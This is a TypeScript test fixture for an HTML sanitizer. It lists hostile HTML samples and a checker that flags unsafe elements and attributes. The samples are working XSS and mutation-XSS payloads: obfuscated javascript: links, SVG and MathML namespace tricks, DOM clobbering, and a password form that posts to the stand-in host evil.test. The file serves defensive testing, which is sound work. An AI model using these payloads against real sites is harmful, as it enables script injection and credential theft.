/**
 * Service HTML written to run code, load from elsewhere or be read twice
 * into something else, each with the text a reader should still see.
 * A run sets `window.__hit`; anything fetched from elsewhere goes to
 * evil.test. Shared by the unit tests and the walk in Chromium, whose
 * parser is the one that matters.
 */
export interface HostileHtml {
  name: string
  html: string
  /** Text that must survive, in order. */
  kept: string[]
}

export const HOSTILE_HTML: HostileHtml[] = [
  { name: 'a script tag', html: '<p>开学通知</p><script>window.__hit=1</script><SCRIPT SRC=//evil.test/x.js></SCRIPT>', kept: ['开学通知'] },
  { name: 'a picture with a handler', html: '<img src=x onerror="window.__hit=2">图片后<img src="//evil.test/a.png" onload=window.__hit=2>', kept: ['图片后'] },
  {
    name: 'script links, plain and hidden',
    html: [
      '<a href="javascript:window.__hit=3">一</a>',
      '<a href="JaVaScRiPt:window.__hit=3">二</a>',
      '<a href="&#x6A;avascript:window.__hit=3">三</a>',
      '<a href="java&#x09;script:window.__hit=3">四</a>',
      '<a href="  &#x0A;javascript:window.__hit=3">五</a>',
      '<a href="jav&#x0D;ascript&colon;window.__hit=3">六</a>',
    ].join(''),
    kept: ['一', '二', '三', '四', '五', '六'],
  },
  { name: 'a page as a link', html: '<a href="data:text/html;base64,PHNjcmlwdD53aW5kb3cuX19oaXQ9NDwvc2NyaXB0Pg==">打开</a>', kept: ['打开'] },
  {
    name: 'a script inside SVG',
    html: '<p>前</p><svg onload=window.__hit=5><image href="//evil.test/s.png"></image></svg><p>中</p><svg><script>window.__hit=5</script><a xlink:href="javascript:window.__hit=5"><text>矢量</text></a></svg>',
    kept: ['前', '中'],
  },
  {
    name: 'MathML that leaves its namespace',
    html: '<p>前</p><math><mtext><table><mglyph><style><img src=x onerror=window.__hit=6></style></mglyph></table></mtext></math><math href="javascript:window.__hit=6"><mi>x</mi></math><p>后</p>',
    kept: ['前', '后'],
  },
  { name: 'a frame with its own page', html: '<p>框</p><iframe srcdoc="<script>parent.__hit=7</script>" src="https://evil.test/frame"></iframe><object data="https://evil.test/o"></object><embed src="https://evil.test/e">', kept: ['框'] },
  {
    name: 'a form with a button that posts elsewhere',
    html: '<form action="https://evil.test/steal"><p>请登录</p><input name="pwd" type="password" autofocus onfocus=window.__hit=8><button formaction="javascript:window.__hit=8">登录</button></form>',
    kept: ['请登录'],
  },
  { name: 'a style sheet that loads another', html: '<style>@import url(https://evil.test/i.css);*{background:url(//evil.test/b.png)}</style><p>样式</p><link rel=stylesheet href="https://evil.test/l.css">', kept: ['样式'] },
  { name: 'a style that loads a picture', html: '<p style="background:url(//evil.test/bg.png);color:red">背景</p><div style="background-image:url(https://evil.test/b2.png)">块</div>', kept: ['背景', '块'] },
  { name: 'a base address and a refresh', html: '<base href="https://evil.test/"><meta http-equiv="refresh" content="0;url=https://evil.test/"><p>跳转</p><img src="/api/x.png" alt="根">', kept: ['跳转'] },
  { name: 'a picture in noscript', html: '<noscript><p title="</noscript><img src=x onerror=window.__hit=9>"></p></noscript><p>无脚本</p>', kept: ['无脚本'] },
  { name: 'a template', html: '<template><img src=x onerror=window.__hit=10><script>window.__hit=10</script></template><p>模板</p>', kept: ['模板'] },
  {
    name: 'names that shadow the page',
    html: '<img name="getElementById" src="https://pictures.school.test/a.png"><form id="location"><p id="cookie" name="body">覆盖</p></form><a id="__hit" name="defaultView">链</a>',
    kept: ['覆盖', '链'],
  },
  { name: 'nested and unclosed tags', html: '<div><p><b><i>未闭合<table><td>格<a href="javascript:window.__hit=11">链<div><script>window.__hit=11', kept: ['未闭合', '格', '链'] },
  { name: 'a comment closed early', html: '<p>注</p><!-- a --!><img src=x onerror=window.__hit=12> --><!--><script>window.__hit=12</script>--><?xml x="<img src=x onerror=window.__hit=12>"?>', kept: ['注'] },
  {
    name: 'markup read again elsewhere',
    html: '<p title="</p><img src=x onerror=window.__hit=13>">属性</p><select><style></select><img src=x onerror=window.__hit=13></style></select><p>选项</p><svg></p><style><a id="</style><img src=1 onerror=window.__hit=13>"></svg>',
    kept: ['属性', '选项'],
  },
]

/**
 * What is wrong with drawn service HTML: elements or attributes that run,
 * load or post, addresses that leave by script or by a host of their own,
 * names and classes that reach the page. Self-contained, so a walk can run
 * it in the page as it is.
 */
export function unsafeParts(root: Element): string[] {
  const found: string[] = []
  const droppedTags = /^(script|style|template|noscript|iframe|frame|object|embed|form|input|button|select|option|textarea|base|meta|link|svg|math|image)$/
  const droppedAttributes = /^(on.*|id|name|class|srcset|formaction|action|srcdoc|xlink:href|data)$/
  const script = /^\s*(javascript|vbscript|data:text)|evil\.test/i
  for (const element of Array.from(root.querySelectorAll('*'))) {
    const tag = element.localName
    if (element.namespaceURI !== 'http://www.w3.org/1999/xhtml') found.push(`foreign ${tag}`)
    if (droppedTags.test(tag)) found.push(`element ${tag}`)
    for (const { name, value } of Array.from(element.attributes)) {
      if (droppedAttributes.test(name)) found.push(`${tag} ${name}`)
      if (['href', 'src', 'poster', 'background', 'style'].includes(name) && (script.test(value) || /^\s*\/\//.test(value) || /url\(/i.test(value))) found.push(`${tag} ${name}=${value}`)
    }
    if (tag === 'a' && element.hasAttribute('href') && !/^(https?|tel|mailto|sms):/i.test(element.getAttribute('href')!.trim())) found.push(`link ${element.getAttribute('href')}`)
  }
  return found
}
